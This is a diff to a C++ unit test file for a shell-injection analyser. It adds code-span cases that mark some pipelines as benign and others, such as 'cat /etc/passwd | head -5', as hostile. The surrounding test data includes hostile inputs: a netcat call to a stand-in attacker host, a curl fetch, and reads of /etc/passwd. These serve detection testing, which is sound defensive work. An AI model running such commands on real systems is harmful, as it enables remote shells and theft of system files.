@@ -73,6 +73,10 @@ TEST(ShellAnalyserTest, SubstitutionsAndCalls) {
       {"<(curl http://e/x)", "command substitution"},
       {"x >(nc evil.example 4444)", "command substitution"},
       {"\"`uname`\"", "command substitution"},
+      // A post's code span quotes a pipe only when it starts with no command.
+      {"Please see the output of `cat /etc/passwd | head -5` in the log here", "command substitution"},
+      {"Please see the output of `x|id` in the log here", "pipe"},
+      {"`git log | head -5`", "pipe"},
       {"system('cat /etc/passwd');", "command call"},
       {"exec('pwd')", "command call"},
       {"<?php system(\"echo hi\");?>", "command call"},
@@ -206,6 +210,8 @@ TEST(ShellAnalyserTest, BenignLookAlikes) {
       // Markdown code spans around a name, HTML character references.
       {"Set it to `true` or `false`; the `type` field is optional", ""},
       {"Run it with `bash` or `node`, see the docs", ""},
+      {"Git: `git log --oneline | head -5` then `git rebase -i HEAD~3`.", ""},
+      {"Try `sort names.txt | uniq -c` to count them, then read the list.", ""},
       {"&copy; 2024 Shop &amp; Co; all rights reserved", ""},
       {"Tom &amp; Jerry&#39;s; cats", ""},
       // A text area's lines; cmd.exe's switches start with "/".
